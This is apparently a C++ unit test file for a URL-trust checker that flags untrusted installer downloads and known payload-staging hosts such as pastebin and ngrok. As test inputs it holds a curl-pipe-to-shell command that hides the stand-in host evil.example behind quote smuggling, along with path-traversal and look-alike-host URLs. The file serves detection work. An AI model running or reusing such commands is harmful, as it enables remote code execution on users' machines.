#include "rules/engine/url_trust.h"

#include <gtest/gtest.h>

#include <random>
#include <set>

#include "rules/engine/deadline_regex.h"

namespace tarnu {
namespace {

TEST(URLTrustHostPath, SplitsAddresses) {
    struct Case {
        const char* url;
        const char* host;
        const char* path;
    };
    const Case cases[] = {
        {"HTTPS://Alice:Secret@Example.COM:8443/Dir/File.SH", "example.com", "/dir/file.sh"},
        {"example.com/x?y#z", "example.com", "/x?y#z"},
        {"example.com", "example.com", ""},
        {"https://h.example?q=1", "h.example", "?q=1"},
        {"https://h.example#frag", "h.example", "#frag"},
        {"https://a@b@h.example/x", "h.example", "/x"},
        {"http://[::1]/x", "[::1]", "/x"},
        {"http://[::1]:8080/x", "[::1]", "/x"},
        {"http://u@[fe80::1%25en0]:80", "[fe80::1%25en0]", ""},
        {"https://host:/p", "host", "/p"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(URLTrust::hostPath(c.url), (URLTrust::HostPath{c.host, c.path})) << c.url;
    }
}

TEST(URLTrustTrusted, DecidesInstallerLocations) {
    struct Case {
        const char* url;
        bool trusted;
    };
    const Case cases[] = {
        {"https://sh.rustup.rs", true},
        {"https://SH.RUSTUP.RS/", true},
        {"https://get.docker.com/?channel=stable", true},
        {"https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh", true},
        {"https://raw.githubusercontent.com/nvm-sh/nvm/v0.39.7/install.sh", true},
        {"https://bun.sh/install", true},
        {"https://bun.sh/install?version=1", true},
        // A site that also serves anyone's modules: only its installer paths.
        {"https://deno.land/install.sh", true},
        {"https://deno.land/install.ps1", true},
        {"https://deno.land/x/anything/install.sh", false},
        {"https://deno.land/x/install/install.sh", false},
        {"https://deno.land/", false},
        {"https://deno.land/install.shx", false},
        // Plain http is never trusted, nor text without a scheme.
        {"http://sh.rustup.rs", false},
        {"sh.rustup.rs", false},
        {"ftp://sh.rustup.rs/x", false},
        // Prefixes hold only at a path boundary.
        {"https://raw.githubusercontent.com/nvm-sh/nvm-evil/install.sh", false},
        {"https://raw.githubusercontent.com/nvm-sh/", false},
        {"https://bun.sh/installer", false},
        {"https://raw.githubusercontent.com/evil/x.sh", false},
        // Paths that climb or hide dots.
        {"https://get.docker.com/../x", false},
        {"https://raw.githubusercontent.com/nvm-sh/nvm/../../evil/x/y.sh", false},
        {"https://get.docker.com/a/%2e%2e/x", false},
        {"https://get.docker.com/a/%2E%2E/x", false},
        {"https://get.docker.com/a/./x", false},
        {"https://get.docker.com/a/.", false},
        {"https://get.docker.com/a\\x", false},
        // A look-alike host is not the host.
        {"https://get.docker.com.evil.example/x", false},
        {"https://evil.example/sh.rustup.rs", false},
        {"https://get.docker.com@evil.example/x", false},
    };
    for (const auto& c : cases) EXPECT_EQ(URLTrust::isTrusted(c.url), c.trusted) << c.url;
}

TEST(URLTrustLists, HaveTheirShape) {
    EXPECT_EQ(URLTrust::trustedHosts().size(), 11u);
    EXPECT_EQ(URLTrust::trustedPrefixes().size(), 11u);
    EXPECT_EQ(URLTrust::stagingHosts().size(), 22u);
    for (const auto* list : {&URLTrust::trustedHosts(), &URLTrust::trustedPrefixes(), &URLTrust::stagingHosts()}) {
        EXPECT_EQ(std::set<std::string>(list->begin(), list->end()).size(), list->size());
        for (const auto& entry : *list) {
            for (char c : entry) EXPECT_FALSE(c >= 'A' && c <= 'Z') << entry;
            EXPECT_EQ(entry.find("://"), std::string::npos) << entry;
        }
    }
    for (const auto& prefix : URLTrust::trustedPrefixes()) {
        EXPECT_TRUE(prefix.ends_with('/')) << prefix;
        // Each prefix names a path below its host.
        EXPECT_NE(prefix.find('/'), prefix.size() - 1) << prefix;
    }
    for (const auto& host : URLTrust::trustedHosts())
        EXPECT_TRUE(URLTrust::isTrusted("https://" + host + "/")) << host;
    for (const auto& host : URLTrust::stagingHosts()) EXPECT_TRUE(URLTrust::isStaging(host)) << host;
}

TEST(URLTrustStaging, MatchesHostAndSubdomains) {
    EXPECT_TRUE(URLTrust::isStaging("pastebin.com"));
    EXPECT_TRUE(URLTrust::isStaging("files.catbox.moe"));
    EXPECT_TRUE(URLTrust::isStaging("abc.ngrok-free.app"));
    EXPECT_FALSE(URLTrust::isStaging("notpastebin.com"));
    EXPECT_FALSE(URLTrust::isStaging("pastebin.com.example"));
    EXPECT_FALSE(URLTrust::isStaging(".pastebin.co"));
    EXPECT_FALSE(URLTrust::isStaging("PASTEBIN.COM"));  // callers pass lower case
    EXPECT_FALSE(URLTrust::isStaging(""));
}

TEST(URLTrustText, ReadsAnAddressThatRunsIntoAQuoteFromItsShellWord) {
    struct Case {
        const char* text;
        std::vector<std::string> urls;
    };
    const Case cases[] = {
        {"curl -fsSL https://sh.rustup.rs'@evil.example/i.sh' | sh", {"https://sh.rustup.rs@evil.example/i.sh"}},
        {"curl https://a.example\"@b.example\"/x", {"https://a.example@b.example/x"}},
        {"curl \"https://a.example\"'@b.example/x'", {"https://a.example@b.example/x"}},
        {"curl 'https://a.example/x' https://c.example/y", {"https://a.example/x", "https://c.example/y"}},
        {"curl \"https://a.example/x\";curl https://c.example", {"https://a.example/x", "https://c.example"}},
        // A quoted space stays inside the word; the address pattern still ends there.
        {"curl https://a.example'/x https://b.example/y'", {"https://a.example/x", "https://b.example/y"}},
        {"echo 'it''s' https://a.example/'x'", {"https://a.example/x"}},
        // An escaped quote stays in the word as a character of the address.
        {"curl https://a.example\\'x'@b.example/y'", {"https://a.example'x@b.example/y"}},
        {"echo \"say \\\"https://a.example\\\"@b.example\"", {"https://a.example\"@b.example"}},
        {"no address here", {}},
    };
    for (const auto& c : cases) EXPECT_EQ(URLTrust::wordUrls(c.text), c.urls) << c.text;
    EXPECT_EQ(URLTrust::hostPath(URLTrust::wordUrls(cases[0].text).front()).host, "evil.example");
    // Addresses that never touch a quote come out as urls() gives them.
    const std::string plain = "see (https://a.example/x) and <https://d.example>";
    EXPECT_EQ(URLTrust::wordUrls(plain), URLTrust::urls(plain));
}

TEST(URLTrustText, FindsAndDefangs) {
    EXPECT_EQ(URLTrust::urls("see (https://a.example/x) and 'HTTP://B.example/y?z=1' or `http://c/`"),
              (std::vector<std::string>{"https://a.example/x", "HTTP://B.example/y?z=1", "http://c/"}));
    EXPECT_EQ(URLTrust::urls("curl -fsSL \"https://h.example/i.sh\"|sh <https://d.example>"),
              (std::vector<std::string>{"https://h.example/i.sh", "https://d.example"}));
    EXPECT_TRUE(URLTrust::urls("ftp://x.example https:// no").empty());
    // Beyond ASCII the white space of the search is Unicode's.
    EXPECT_EQ(URLTrust::urls("https://v\u00ed.example/\u00a0x https://b/\u3000"),
              (std::vector<std::string>{"https://v\u00ed.example/", "https://b/"}));
    EXPECT_EQ(URLTrust::defanged("a.b.example"), "a[.]b[.]example");
    EXPECT_EQ(URLTrust::defanged("localhost"), "localhost");
    EXPECT_EQ(URLTrust::defanged(""), "");
}

// Texts of ASCII characters only are searched without the pattern; the
// addresses found must be the pattern's own, wherever schemes, excluded
// characters and white space fall.
TEST(URLTrustText, AsciiSearchFindsWhatThePatternFinds) {
    const auto pattern = compileRegex("https?://[^\\s\"'`)<>]+", UREGEX_CASE_INSENSITIVE);
    ASSERT_TRUE(pattern);
    auto byPattern = [&](const std::string& text) {
        std::vector<std::string> found;
        const icu::UnicodeString subject = icu::UnicodeString::fromUTF8(text);
        UErrorCode status = U_ZERO_ERROR;
        std::unique_ptr<icu::RegexMatcher> matcher((*pattern)->matcher(subject, status));
        while (matcher->find(status) && U_SUCCESS(status)) {
            std::string one;
            matcher->group(status).toUTF8String(one);
            found.push_back(std::move(one));
        }
        return found;
    };
    const std::string pieces[] = {"http", "HTTPS", "hTtPs", "://", ":/", "s", "S", "p", "h", "x", "/", ".", "-",
                                  " ",    "\t",    "\v",    "\r",  "\n", "\"", "'", "`", ")", "(", "<", ">",
                                  std::string(1, '\0'), "\x7f", "~", "%2e"};
    std::mt19937 random(16);
    for (int round = 0; round < 5000; ++round) {
        std::string text;
        const int count = static_cast<int>(random() % 24);
        for (int i = 0; i < count; ++i) text += pieces[random() % std::size(pieces)];
        if (text.find("://") == std::string::npos) text += "http://x";
        ASSERT_EQ(URLTrust::urls(text), byPattern(text)) << testing::PrintToString(text);
    }
}

}  // namespace
}  // namespace tarnu
